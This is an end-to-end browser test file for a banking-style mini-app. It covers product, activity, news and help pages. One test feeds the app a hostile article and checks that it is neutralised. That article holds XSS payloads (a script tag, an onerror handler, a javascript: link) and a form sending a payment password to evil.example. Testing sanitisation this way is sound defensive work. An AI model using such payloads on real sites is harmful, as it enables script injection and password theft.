// News, products and help pages in a real browser against the sandbox: a product list from the
// home tab's menu to its offer page, hot activities, the news list and an article (also one with
// hostile HTML), the life offers, and the questions, contact and about pages from the mine tab.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import type { Journey } from './harness'
import { onPage, startSignedIn } from './support'

/**
 * One signed-in browser session serves the whole run, so the tests depend on their order: each
 * starts on the page where the one before it stopped. Most of them return to a tab page before
 * they finish; the news list test leaves its list open for the test after it.
 */
let journey: Journey
let page: Page

/**
 * The helpers get a function instead of the page itself, because `page` is assigned only in
 * `beforeAll`, after this line has run.
 */
const { tab, topPage, routeOfTop, still, openPage } = onPage(() => page)
const home = () => page.locator('.pf-page[data-route="pages/tabbar/index"]')

/**
 * Presses the first button named 返回 on the top page and waits until `route` is on top. Without
 * that wait, the caller's next `topPage()` could still find the page being left. It goes back one
 * page per call, so deeper stacks need one call for each level.
 */
async function backToRoute(route: string) {
  await topPage().getByRole('button', { name: '返回' }).first().click()
  await expect.poll(routeOfTop).toBe(route)
}

beforeAll(async () => {
  journey = await startSignedIn('13800000001')
  page = journey.page
})

afterAll(async () => {
  // When the start-up failed, `journey` was never assigned; the optional call keeps this hook from
  // adding an error of its own.
  await journey?.close()
})

describe('products and activities', () => {
  it('lists the credit cards from the home menu and opens an offer in the web view', async () => {
    await home().locator('.menu__item', { hasText: '信用卡' }).click()
    await expect.poll(routeOfTop).toBe('pages/homeAbout/creditCard')
    const card = topPage().locator('[data-test="product"]').first()
    await card.waitFor()
    expect(await card.locator('.name').textContent()).toBe('泽沃联名信用卡')
    // Comparing the whole array fixes the number and the order of the tags as well as their texts.
    expect(await card.locator('.tag').allTextContents()).toEqual(['积分兑换', '境外返现'])
    // `complete` is also true for a picture that failed to load, so the natural width has to be
    // above zero as well.
    await expect.poll(() => card.locator('img').evaluate((i: HTMLImageElement) => i.complete && i.naturalWidth > 0)).toBe(true)
    await still()
    await journey.screenshot('content-credit-card')

    await card.getByRole('button', { name: '立即办理' }).click()
    await expect.poll(routeOfTop).toBe('pages/webView/common')
    const frame = topPage().locator('iframe')
    // Only the end of the address is compared, which leaves the host and port of the sandbox open.
    await expect.poll(() => frame.getAttribute('src')).toContain('/files/pages/product.html?p=71')
    await backToRoute('pages/homeAbout/creditCard')
    await backToRoute('pages/tabbar/index')
  })

  it('shows the hot activities and opens one under its title', async () => {
    await home().getByRole('button', { name: /热门活动/ }).click()
    await expect.poll(routeOfTop).toBe('pages/homeAbout/hotActivity')
    const posters = topPage().locator('[data-test="activity"]')
    // `count()` reads the page at once without waiting, so the first poster has to be there before
    // the posters are counted.
    await posters.first().waitFor()
    expect(await posters.count()).toBe(2)
    await still()
    await journey.screenshot('content-hot-activity')
    await posters.first().click()
    await expect.poll(routeOfTop).toBe('pages/webView/common')
    await expect.poll(() => topPage().locator('.pf-title').textContent()).toBe('新春理财节')
    await backToRoute('pages/homeAbout/hotActivity')
    await backToRoute('pages/tabbar/index')
  })

  it('shows the four life offers', async () => {
    await openPage('/pages/homeAbout/lifeSpecials')
    await expect.poll(routeOfTop).toBe('pages/homeAbout/lifeSpecials')
    await expect.poll(() => topPage().locator('[data-test="offer"]').count()).toBe(4)
    await still()
    await journey.screenshot('content-life-specials')
    await backToRoute('pages/tabbar/index')
  })
})

describe('internal news', () => {
  it('lists the news and shows an article', async () => {
    await openPage('/pages/homeAbout/insideInformation')
    const items = topPage().locator('[data-test="news"]')
    await items.first().waitFor()
    expect(await items.count()).toBe(3)
    // `textContent` is not trimmed, so the blank after the date is part of the expected value.
    expect(await items.first().locator('.date').textContent()).toBe('2025-01-06 ')
    await still()
    await journey.screenshot('content-news-list')

    await items.first().click()
    await expect.poll(routeOfTop).toBe('pages/homeAbout/informationDetail')
    const article = topPage()
    await article.getByText('集团员工账户服务全面升级').waitFor()
    expect(await article.locator('.meta').textContent()).toContain('信息来源：泽沃集团')
    // Finding a `strong` element shows that the article is rendered as markup, with its harmless
    // formatting kept.
    expect(await article.locator('[data-test="content"] strong').textContent()).toBe('预约提现')
    await still()
    await journey.screenshot('content-news-article')
    await backToRoute('pages/homeAbout/insideInformation')
  })

  it('renders a hostile article harmlessly, with its sizes fitted, and opens its web link inside the app', async () => {
    // Each piece tries one thing: oversized text, a script, an error handler, a script link, a
    // form asking for the payment password, and a box fixed over the top of the screen. The three
    // that run code all write to `window.__hit`, so a single value tells whether any of them ran.
    const content =
      '<p style="font-size: 40px; line-height: 80px">大字</p>' +
      '<script>window.__hit = "script"</script>' +
      '<img src="/nothing.png" onerror="window.__hit = \'onerror\'">' +
      '<a id="bad" href="javascript:window.__hit=\'href\'">坏链接</a> ' +
      '<a id="good" href="https://partner.example/news?a=1&amp;b=2">合作方</a>' +
      '<form action="https://evil.example/steal"><input name="pwd" placeholder="支付密码"></form>' +
      '<div id="cover" style="position: fixed; top: 0; left: 0; width: 100%; height: 24px; z-index: 9999; background: red"></div>'
    // The stub has to be in place before the page opens and requests article 99. The trailing
    // wildcard lets the address carry a query.
    await page.route('**/api/account/news/99**', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({ code: 200, isSuccess: true, msg: '', data: { title: '测试', newDate: '', source: '', author: '', content } }),
      }),
    )
    await openPage('/pages/homeAbout/informationDetail?id=99')
    const box = topPage().locator('[data-test="content"]')
    await box.getByText('大字').waitFor()
    // Date, source and author are empty in the stubbed reply, so this line shows the fallbacks: a
    // dash and a default source.
    expect(await topPage().locator('.meta').textContent()).toBe('-信息来源：Tavik新闻')
    expect(await box.locator('script').count()).toBe(0)
    expect(await box.locator('img').getAttribute('onerror')).toBeNull()
    expect(await box.locator('form, input').count()).toBe(0)
    // a fixed piece of the article stays in the article's box and never covers the title bar
    const back = topPage().getByRole('button', { name: '返回' }).first()
    const arrow = (await back.boundingBox())!
    // Asks which element lies at the centre of the back arrow. If there is none, the optional
    // chain gives `undefined`, which is not `null`, so `hit` becomes true and the test fails in
    // that case too.
    const hit = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest('[data-test="content"]') !== null,
      [arrow.x + arrow.width / 2, arrow.y + arrow.height / 2],
    )
    expect(hit).toBe(false)
    expect((await box.locator('#cover').boundingBox())!.y).toBeGreaterThanOrEqual((await box.boundingBox())!.y)
    // 24 and 36 layout units of a 375 px wide screen
    expect(await box.locator('p').first().evaluate((p) => getComputedStyle(p).fontSize)).toBe('12px')
    // At half a pixel per unit, 24 gives 12px and 36 gives 18px, in place of the 40px and 80px the
    // article asks for.
    expect(await box.locator('p').first().evaluate((p) => getComputedStyle(p).lineHeight)).toBe('18px')
    await box.locator('#bad').click()
    // Read after the click, this covers the script and the error handler as well as the link.
    expect(await page.evaluate(() => (window as unknown as { __hit?: string }).__hit)).toBeUndefined()
    expect(await routeOfTop()).toBe('pages/homeAbout/informationDetail')
    await still()
    await journey.screenshot('content-news-hostile')

    await box.locator('#good').click()
    await expect.poll(routeOfTop).toBe('pages/webView/common')
    // The `&amp;` in the article's markup is an escaped `&`, so the web view has to receive the
    // plain character.
    await expect.poll(() => topPage().locator('iframe').getAttribute('src')).toBe('https://partner.example/news?a=1&b=2')
    await page.unroute('**/api/account/news/99**')
    // Three pages lie above the home tab here: the web view, the article and the list left open by
    // the previous test.
    await backToRoute('pages/homeAbout/informationDetail')
    await backToRoute('pages/homeAbout/insideInformation')
    await backToRoute('pages/tabbar/index')
  })
})

describe('help pages from the mine tab', () => {
  beforeAll(async () => {
    await tab('我的').click()
    // The tests below look for their links on the top page, so the mine tab has to be selected
    // before the first one starts.
    await page.locator('[role="tab"][aria-selected="true"]', { hasText: '我的' }).waitFor()
  })

  it('shows all twelve common questions and folds out an answer', async () => {
    await topPage().locator('.link', { hasText: '常见问题' }).click()
    await expect.poll(routeOfTop).toBe('pages/setting/question')
    const heads = topPage().locator('[data-test="question"] .head')
    // ten do not fill the phone's screen: the rest follow without a scroll
    await expect.poll(() => heads.count()).toBe(12)
    // `nth` counts from zero, so index 10 is the eleventh question, the first one beyond the
    // initial ten.
    expect(await heads.nth(10).textContent()).toContain('Q11')
    await heads.first().click()
    await topPage().locator('.answer').first().waitFor()
    expect(await topPage().locator('.answer').first().textContent()).toContain('激活')
    await still()
    await journey.screenshot('content-questions')
    await backToRoute('pages/tabbar/mine')
  })

  it('shows the contact page, whose own arrow goes back', async () => {
    await topPage().locator('.link', { hasText: '联系我们' }).click()
    await expect.poll(routeOfTop).toBe('pages/setting/contactWay')
    await topPage().getByText('平台联系方式').waitFor()
    // The pattern needs a visible character right after the colon, so a label without a number
    // fails.
    expect(await topPage().locator('[data-test="tel"]').textContent()).toMatch(/^电话：\S/)
    await still()
    await journey.screenshot('content-contact')
    await backToRoute('pages/tabbar/mine')
  })

  it('shows the about page with the installed version', async () => {
    await topPage().locator('.link', { hasText: '关于Zelvo' }).click()
    await expect.poll(routeOfTop).toBe('pages/setting/aboutZelvo')
    // Any three-part number passes, so a new release needs no change here: "V1.2.3" matches,
    // "V1.2" does not.
    expect(await topPage().locator('[data-test="version"]').textContent()).toMatch(/^版本:V\d+\.\d+\.\d+$/)
    await still()
    await journey.screenshot('content-about')
    await backToRoute('pages/tabbar/mine')
  })
})
